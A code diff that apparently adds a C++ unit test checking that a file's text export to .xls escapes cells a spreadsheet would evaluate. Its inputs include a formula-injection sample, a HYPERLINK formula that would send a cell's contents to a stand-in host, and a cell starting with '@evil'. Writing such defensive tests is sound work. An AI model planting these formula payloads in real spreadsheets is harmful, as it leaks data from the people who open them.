@@ -201,4 +201,17 @@ TEST(IptFile, BrandPcExport) {
   EXPECT_EQ(text.find("\r\n1\t"), std::string::npos);
 }
 
+TEST(IptFile, ExportQuotesCellsThatASpreadsheetWouldEvaluate) {
+  TempHome home;
+  IptFile ipt;
+  ipt.userInfo().addRowText("g\tp\t@evil\tc\to\t1\t-", "\t");
+  ipt.keyList().addRowText("=HYPERLINK(\"http://x/\"&A1)\tP\t-\t-1\tk.exe\tC:\\K", "\t");
+  ASSERT_TRUE(ipt.exportText(home.file("o.xls")));
+  const std::string text = readFile(home.file("o.xls"));
+  EXPECT_NE(text.find(ko("g\tp\t'@evil\tc\to\t조립 PC\r\n")), std::string::npos) << text;
+  EXPECT_NE(text.find("\r\n2\t'=HYPERLINK(\"http://x/\"&A1)\tP\t-\t-1\tk.exe\tC:\\K\t\r\n"),
+            std::string::npos)
+      << text;
+}
+
 }  // namespace
